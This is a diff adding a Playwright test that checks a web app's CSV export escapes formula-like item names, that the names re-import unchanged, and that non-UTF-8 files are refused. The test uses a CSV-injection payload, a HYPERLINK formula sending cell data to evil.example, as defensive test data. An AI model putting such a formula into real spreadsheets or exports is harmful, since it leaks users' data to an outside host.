@@ -300,3 +300,47 @@ for (const size of SIZES) {
     });
   });
 }
+
+test('a formula-like name leaves in the file with its one text mark and comes back as it was; a file that is not UTF-8 is refused', async ({ page }, info) => {
+  await registered(page);
+  const name = '=HYPERLINK("http://evil.example/?"&A1,"x")';
+  await openScreen(page, 'Items');
+  await onScreen(page).getByRole('button', { name: 'Create Item', exact: true }).click();
+  // The fields stop where the record service would refuse.
+  await expect(itemDialog(page).getByPlaceholder('Item name')).toHaveAttribute('maxlength', '200');
+  await expect(itemDialog(page).getByPlaceholder('SKU code')).toHaveAttribute('maxlength', '64');
+  await expect(itemDialog(page).getByPlaceholder('Item description')).toHaveAttribute('maxlength', '2000');
+  await itemDialog(page).getByRole('button', { name: 'Close' }).click();
+  await addItem(page, { name, price: '3', description: '@SUM(1)' });
+
+  const exportFile = async () => {
+    const [download] = await Promise.all([page.waitForEvent('download'), onScreen(page).getByRole('button', { name: 'Export CSV' }).click()]);
+    const path = info.outputPath(`${Date.now()}-${download.suggestedFilename()}`);
+    await download.saveAs(path);
+    return readFileSync(path, 'utf8');
+  };
+  const text = await exportFile();
+  expect(text.replace(/^\uFEFF/, '').split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'@SUM(1),3,,,,0`);
+
+  const file = info.outputPath('again.csv');
+  writeFileSync(file, text);
+  const input = onScreen(page).locator('input[type="file"][accept=".csv,text/csv"]');
+  await input.setInputFiles(file);
+  const preview = page.getByRole('dialog', { name: 'Import Items' });
+  await expect(preview).toContainText('1 row, ready to import.');
+  await preview.getByRole('button', { name: 'Import 1 Item' }).click();
+  await dismissAlert(page, 'Success', '1 item imported');
+  await expect(itemCard(page, name)).toHaveCount(2);
+  const [header, first, second] = (await exportFile()).split('\r\n');
+  expect([header, second]).toEqual([text.split('\r\n')[0], first]);
+  expect(first).toBe(text.split('\r\n')[1]);
+
+  // "Café" saved in Latin-1: é is the single byte 0xE9.
+  const latin1 = info.outputPath('latin1.csv');
+  writeFileSync(latin1, Buffer.concat([Buffer.from('name,price\nCaf'), Buffer.from([0xe9]), Buffer.from(',1\n')]));
+  await input.setInputFiles(latin1);
+  await expect(preview.getByRole('list', { name: 'Problems' }).getByRole('listitem')).toHaveText(['The file is not UTF-8 text: save it as CSV UTF-8']);
+  await expect(preview.getByRole('button', { name: 'Import 0 Items' })).toBeDisabled();
+  await preview.getByRole('button', { name: 'Cancel' }).click();
+  await expect(itemCard(page, name)).toHaveCount(2);
+});
